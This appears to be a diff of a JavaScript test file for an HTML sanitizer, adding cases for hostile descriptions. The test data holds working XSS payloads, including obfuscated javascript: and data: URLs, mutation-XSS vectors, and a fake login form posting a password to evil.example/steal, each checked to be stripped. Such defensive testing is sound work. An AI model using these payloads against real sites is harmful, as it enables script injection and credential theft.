@@ -26,9 +26,9 @@ describe("sanitizeDescription", () => {
       out: '<a class="text-blue-500">here</a>',
     },
     {
-      case: "an error handler on a picture",
-      html: '<img src="x" onerror="alert(2)">',
-      out: '<img src="x" class="max-w-full h-auto">',
+      case: "an error handler on a picture with a relative source",
+      html: '<p>a</p><img src="x" onerror="alert(2)">',
+      out: "<p>a</p>",
     },
     {
       case: "a frame from another host",
@@ -48,5 +48,122 @@ describe("sanitizeDescription", () => {
     { case: "attributes on other tags", html: '<p class="x" id="y" style="z">T</p>', out: "<p>T</p>" },
   ])("$case", ({ html, out }) => {
     expect(sanitizeDescription(html)).toBe(out);
+  });
+});
+
+describe("hostile descriptions", () => {
+  it.each([
+    {
+      case: "a style sheet after the first element",
+      html: "<p>Intro</p><style>body{display:none}</style><p>More</p>",
+      out: "<p>Intro</p><p>More</p>",
+    },
+    {
+      case: "a style sheet importing from outside",
+      html: '<div><style>@import url("https://evil.example/x.css");</style>Text</div>',
+      out: "<div>Text</div>",
+    },
+    {
+      case: "url() in a style attribute",
+      html: '<p style="background:url(https://evil.example/p.png)">T</p>',
+      out: "<p>T</p>",
+    },
+    {
+      case: "a picture restyled to cover the window",
+      html: '<img src="https://i.example/a.png" style="position:fixed;inset:0;z-index:99999">',
+      out: '<img src="https://i.example/a.png" class="max-w-full h-auto">',
+    },
+    {
+      case: "a form with its controls",
+      html: '<form action="https://evil.example/steal" method="post"><p>Sign in</p><input name="password" type="password"><textarea>typed</textarea><select><option>1</option></select><button formaction="https://evil.example">Go</button></form>',
+      out: "<p>Sign in</p>Go",
+    },
+    {
+      case: "an SVG island",
+      html: '<p>a</p><svg><image href="https://evil.example/t.png"/><a href="javascript:alert(1)"><text>x</text></a></svg>',
+      out: "<p>a</p>",
+    },
+    {
+      case: "a MathML island",
+      html: '<p>a</p><math><mi xlink:href="javascript:alert(1)">x</mi></math>',
+      out: "<p>a</p>",
+    },
+    {
+      case: "document-level elements",
+      html: '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/s.css"><p>T</p>',
+      out: "<p>T</p>",
+    },
+    {
+      case: "embeds and objects",
+      html: '<object data="https://evil.example/o"></object><embed src="https://evil.example/e"><video src="https://evil.example/v.mp4"></video><p>T</p>',
+      out: "<p>T</p>",
+    },
+    {
+      case: "a script address with blanks and mixed case",
+      html: '<a href=" JaVaScRiPt:alert(1)">x</a>',
+      out: '<a class="text-blue-500">x</a>',
+    },
+    {
+      case: "a script address hidden by entities",
+      html: '<a href="jav&#x09;ascript:alert(1)">x</a>',
+      out: '<a class="text-blue-500">x</a>',
+    },
+    {
+      case: "a data address on a link",
+      html: '<a href="data:text/html,<script>alert(1)</script>">x</a>',
+      out: '<a class="text-blue-500">x</a>',
+    },
+    {
+      case: "a data address on a picture",
+      html: '<p>a</p><img src="data:image/svg+xml,<svg onload=alert(1)>">',
+      out: "<p>a</p>",
+    },
+    {
+      case: "relative and in-page links",
+      html: '<a href="/linkout?remoteUrl=x">a</a><a href="#/settings">b</a><a href="//evil.example">c</a>',
+      out: '<a class="text-blue-500">a</a><a class="text-blue-500">b</a><a class="text-blue-500">c</a>',
+    },
+    {
+      case: "a frame host with a credential-style prefix",
+      html: '<iframe src="https://www.youtube.com@evil.example/embed/x"></iframe>',
+      out: "",
+    },
+    {
+      case: "a frame host with a trailing dot",
+      html: '<iframe src="https://www.youtube.com./embed/x"></iframe>',
+      out: "",
+    },
+    {
+      case: "a frame host spelled with a look-alike letter",
+      html: '<iframe src="https://www.yout\u0443be.com/embed/x"></iframe>',
+      out: "",
+    },
+    {
+      case: "a frame over plain http from an allowed host",
+      html: '<iframe src="http://www.youtube.com/embed/x"></iframe>',
+      out: "",
+    },
+    {
+      case: "a frame without a scheme",
+      html: '<iframe src="//www.youtube.com/embed/x"></iframe>',
+      out: "",
+    },
+  ])("$case", ({ html, out }) => {
+    expect(sanitizeDescription(html)).toBe(out);
+  });
+
+  it.each([
+    "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>",
+    '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
+    '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
+    "<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>",
+    "<table><caption><svg><desc><table><td><style><img src=x onerror=alert(1)></style></td></table></desc></svg></caption></table>",
+  ])("a mutation vector stays harmless when parsed again: %s", (html) => {
+    const once = sanitizeDescription(html);
+    // The page parses the result again when it inserts it: nothing may come alive then.
+    const host = document.createElement("div");
+    host.innerHTML = once;
+    expect(host.querySelector("style, svg, math, script, [onerror]")).toBeNull();
+    expect(sanitizeDescription(host.innerHTML)).toBe(host.innerHTML);
   });
 });
